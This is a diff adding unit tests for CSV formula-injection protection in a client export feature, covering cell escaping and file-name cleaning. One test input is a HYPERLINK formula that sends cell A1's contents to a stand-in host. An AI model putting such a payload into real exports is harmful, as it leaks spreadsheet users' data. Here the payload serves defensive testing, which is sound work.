@@ -114,6 +114,20 @@ describe('CSV', () => {
     expect(csv).toBe('\uFEFFA,B\n"Ets ""Port"" & Fils","3"\n"","x,y"');
   });
 
+  it.each([
+    ['=HYPERLINK("http://x.ci/?"&A1,"Ouvrir")', `"'=HYPERLINK(""http://x.ci/?""&A1,""Ouvrir"")"`],
+    ['+2250707070707', `"'+2250707070707"`],
+    ['-1+1', `"'-1+1"`],
+    ['@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
+    ['\t=1', `"'\t=1"`],
+    ['\r=1', `"'\r=1"`],
+    ['Ets = Fils', '"Ets = Fils"'],
+    ['', '""'],
+  ])('writes %j so that no spreadsheet runs it', (value, cell) => {
+    const csv = buildCSV([['Société'], [value]]);
+    expect(csv).toBe(`\uFEFFSociété\n${cell}`);
+  });
+
   it('exports the header alone when there is no client, and says so', () => {
     signIn();
     const blobs: Blob[] = [];
@@ -136,6 +150,23 @@ describe('CSV', () => {
     });
     exportClientBLsCSV('cli-q');
     expect(names).toEqual([expect.stringMatching(/^bls-Ets-Kouassi---Fils--Port--\d{4}-\d{2}-\d{2}\.csv$/)]);
+  });
+
+  it.each([
+    ['=HYPERLINK("x")', /^bls-HYPERLINK\(-x-\)-\d{4}-\d{2}-\d{2}\.csv$/],
+    ['+Ets @Port', /^bls-Ets-Port-\d{4}-\d{2}-\d{2}\.csv$/],
+    ['-\tEts', /^bls-Ets-\d{4}-\d{2}-\d{2}\.csv$/],
+    ['==', /^bls-client-\d{4}-\d{2}-\d{2}\.csv$/],
+  ])("cleans a client's BL export name of formula characters: %j", (name, pattern) => {
+    signIn();
+    store('clients', [{ id: 'cli-f', userId: 'u-1', company_name: name }]);
+    const names: string[] = [];
+    vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:x');
+    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      names.push(this.download);
+    });
+    exportClientBLsCSV('cli-f');
+    expect(names).toEqual([expect.stringMatching(pattern)]);
   });
 });
 
